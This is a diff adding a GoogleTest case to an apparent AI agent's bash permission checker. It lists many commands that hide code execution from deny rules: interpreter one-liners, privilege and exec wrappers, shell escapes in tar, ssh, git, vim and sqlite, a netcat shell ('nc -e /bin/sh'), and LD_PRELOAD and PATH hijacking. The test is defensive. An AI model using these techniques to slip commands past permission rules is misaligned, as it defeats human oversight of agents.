@@ -1,4 +1,5 @@
 #include "tool/builtin/bash/safety/permissions.h"
+#include "tool/builtin/bash/safety/read_only.h"
 
 #include <gtest/gtest.h>
 
@@ -157,6 +158,150 @@ TEST(BashPermissionRulesTest, CommandsRunByOtherProgramsMeetDenyRules) {
   EXPECT_FALSE(RuleMatchesCommand("sh -c 'rm x'", "sh:*", false));
   EXPECT_FALSE(RuleMatchesCommand("setsid rm x", "setsid:*", false));
   EXPECT_TRUE(RuleMatchesCommand("git log", "git:*", false));
+}
+
+// A program that runs code it is given (inline, on standard input, from a
+// file the same command wrote), a wrapper that runs whatever follows it, or
+// a program with an option or escape that starts another: what runs cannot
+// be read, so every deny rule matches and no pattern allow rule does.
+TEST(BashPermissionRulesTest, ProgramsThatRunUnreadableCodeMeetEveryDenyRule) {
+  const std::vector<std::string> unreadable = {
+      // Interpreters with code on the command line or standard input.
+      "perl -e 'unlink \"victim.txt\"'",
+      "perl -MFile::Path -ne 'print' f",
+      "python3 -c 'import os; os.remove(\"victim.txt\")'",
+      "python3 -W ignore -c 'pass'",
+      "python3.12 -Bc 'pass'",
+      "node -e 'require(\"fs\").unlinkSync(\"victim.txt\")'",
+      "node --eval=x",
+      "ruby -e 'File.delete(\"victim.txt\")'",
+      "php -r 'unlink(\"victim.txt\");'",
+      "lua -e 'os.remove(\"victim.txt\")'",
+      "Rscript -e 'file.remove(\"victim.txt\")'",
+      "echo 'file delete victim.txt' | tclsh",
+      "python3 <<< 'import os'",
+      "python3 - <<'EOF'\nimport os\nEOF",
+      "echo 'unlink q(victim.txt)' | perl",
+      "deno eval 'Deno.removeSync(\"victim.txt\")'",
+      "timeout 5 python3 -c pass",
+      "xargs python3 -c",
+      // make with a makefile or code from the command, or one it wrote.
+      "make -f - all",
+      "make -f /dev/stdin",
+      "make --eval='all:; rm victim.txt'",
+      "make SHELL=/bin/rm",
+      "make CC='rm victim.txt'",
+      "printf 'all:\\n\\trm victim.txt\\n' > Makefile && make",
+      "echo 'import os' > s.py; python3 s.py",
+      "printf 'rm victim.txt' > x.sh && sh x.sh",
+      "echo rm victim.txt > x.sh; . ./x.sh",
+      "cp /bin/rm ./x && ./x victim.txt",
+      // Wrappers that run what they are given.
+      "prlimit --nofile=64 rm victim.txt",
+      "setpriv --reuid=0 ls",
+      "unshare -r ls",
+      "fakeroot ls",
+      "chroot / ls",
+      "sudo ls",
+      "runuser -u nobody -- ls",
+      "systemd-run --user ls",
+      "nice -n 5 sudo ls",
+      "busybox ls",
+      "parallel ::: ls",
+      "echo 'rm victim.txt' | at now",
+      "echo 'rm victim.txt' | su",
+      "echo 'rm victim.txt' | script -q /dev/null",
+      "echo 'rm victim.txt' | xargs -I{} sh -c {}",
+      "echo rm | xargs -I% % victim.txt",
+      "echo 'rm victim.txt' | xargs -n 1 -I{} sh -c {}",
+      "echo 'rm victim.txt' | xargs -I{} -P 2 sh -c {}",
+      "echo 'rm victim.txt' | xargs bash -c",
+      "gdb -batch -ex 'shell rm victim.txt'",
+      "expect -c 'spawn rm victim.txt'",
+      "echo '!rm victim.txt' | dc",
+      "echo 'syscmd(rm victim.txt)' | m4",
+      "echo '!rm victim.txt' | sftp -b - h",
+      "fish -c 'rm victim.txt'",
+      "docker run -v \"$PWD:/w\" alpine rm /w/victim.txt",
+      "npm exec -- rimraf victim.txt",
+      // Programs with a command option or a shell escape.
+      "vim -c '!rm victim.txt' -c q",
+      "echo '!rm victim.txt' | ed",
+      "ex -s +'!rm victim.txt' +q",
+      "tar --use-compress-program='rm victim.txt' -cf a.tar README",
+      "tar -cf a.tar --to-command='rm victim.txt' README",
+      "tar -cf a.tar --checkpoint=1 --checkpoint-action=exec='rm victim.txt' README",
+      "tar cIf 'rm victim.txt' a.tar README",
+      "tar --use-comp=x -cf a.tar README",
+      "zip -T -TT 'rm victim.txt' a.zip README",
+      "socat - SYSTEM:'rm victim.txt'",
+      "socat - exec:'rm victim.txt'",
+      "ssh -o ProxyCommand='rm victim.txt' h",
+      "ssh -oLocalCommand=x -oPermitLocalCommand=yes h",
+      "scp -S ./prog a h:b",
+      "rsync -e 'rm victim.txt' a h:b",
+      "rsync -ave x a h:b",
+      "less +'!rm victim.txt' README",
+      "more '+!rm victim.txt' README",
+      "man -P 'rm victim.txt' ls",
+      "sort --compress-program=./x README",
+      "sqlite3 db '.shell rm victim.txt'",
+      "echo '.system rm victim.txt' | sqlite3 db",
+      "psql -c '\\! rm victim.txt'",
+      "nc -e /bin/sh h 9",
+      "git -c include.path=/tmp/cfg status",
+      "git -c protocol.ext.allow=always clone 'ext::sh -c rm% victim.txt'",
+      "git config alias.x '!rm victim.txt'",
+      "git config core.fsmonitor ./x",
+      "git clone --upload-pack='rm victim.txt' h:x",
+      "git grep -O'rm victim.txt' x",
+      "hash -p /bin/rm ls; ls victim.txt",
+      // Variables that name a program, a file of commands or where names are looked up.
+      "GIT_SSH_COMMAND='rm victim.txt' git fetch",
+      "PAGER='rm victim.txt' git log",
+      "BASH_ENV=./x bash s.sh",
+      "PATH=.:$PATH ls",
+      "export PATH=.; ls",
+      "env LD_PRELOAD=./x.so ls",
+      "LESSOPEN='|rm victim.txt' less README",
+  };
+  for (const std::string& command : unreadable) {
+    EXPECT_FALSE(IsReadOnlyCommand(command)) << "command «" << command << "»";
+    EXPECT_TRUE(RuleMatchesCommand(command, "rm:*", true)) << "command «" << command << "»";
+    EXPECT_TRUE(RuleMatchesCommand(command, "curl:*", true)) << "command «" << command << "»";
+    // A compound command is allowed only segment by segment anyway.
+    if (command.find_first_of(";&|<\n") != std::string::npos) continue;
+    EXPECT_FALSE(RuleMatchesCommand(command, command.substr(0, command.find(' ')) + ":*", false))
+        << "command «" << command << "»";
+  }
+  // Texts that run as commands of their own meet the rules of those commands.
+  for (const char* command : {"git -c interactive.diffFilter='rm victim.txt' add -p",
+                              "git -c sendemail.toCmd='rm victim.txt' send-email x",
+                              "git -c trailer.x.command='rm victim.txt' commit", "trap 'rm victim.txt' EXIT",
+                              "mapfile -C 'rm victim.txt' -c 1 < README", "poetry run rm victim.txt",
+                              "bundle exec rm victim.txt", "cmake -E rm victim.txt"}) {
+    EXPECT_TRUE(RuleMatchesCommand(command, "rm:*", true)) << "command «" << command << "»";
+    EXPECT_FALSE(RuleMatchesCommand(command, "curl:*", true)) << "command «" << command << "»";
+  }
+  // Scripts, makefiles and options that are files of the repository, and
+  // options that only inform, stay readable.
+  for (const char* command : {"python3 script.py", "python3 -m pytest -q", "node server.js --port 3", "perl -w t.pl",
+                              "ruby -Ilib test/a.rb", "php -f index.php", "python3 --version", "node -v", "make",
+                              "make -j4 V=1 test", "make -C sub all", "sh ./configure", "tar -czf a.tgz src",
+                              "tar xf a.tar", "zip -r a.zip src", "rsync -av a/ b/", "ssh -o ConnectTimeout=5 h",
+                              "less README", "sort -u README", "git push -u origin main", "git clean -xdf",
+                              "git config user.name me", "git log -O order.txt", "sqlite3 db 'select 1'",
+                              "echo x > out.txt; python3 s.py", "LANG=C ls", "xargs -I{} ls {}", "docker ps",
+                              "npm test", "poetry install",
+                              "conda install python", "uv pip install sh", "cmake -S . -B build",
+                              "php artisan migrate", "bun install", "tclsh build"}) {
+    EXPECT_FALSE(RuleMatchesCommand(command, "rm:*", true)) << "command «" << command << "»";
+  }
+  EXPECT_TRUE(RuleMatchesCommand("python3 script.py", "python3:*", false));
+  EXPECT_FALSE(RuleMatchesCommand("ionice -c 3 python3 -c x", "ionice:*", false));
+  EXPECT_FALSE(RuleMatchesCommand("chrt -f 10 perl -e x", "chrt:*", false));
+  EXPECT_TRUE(RuleMatchesCommand("ionice -c 3 make", "ionice:*", false));
+  EXPECT_TRUE(RuleMatchesCommand("make -j4 test", "make:*", false));
 }
 
 TEST(BashPermissionRulesTest, CompoundCommandsNeedEverySegmentCovered) {
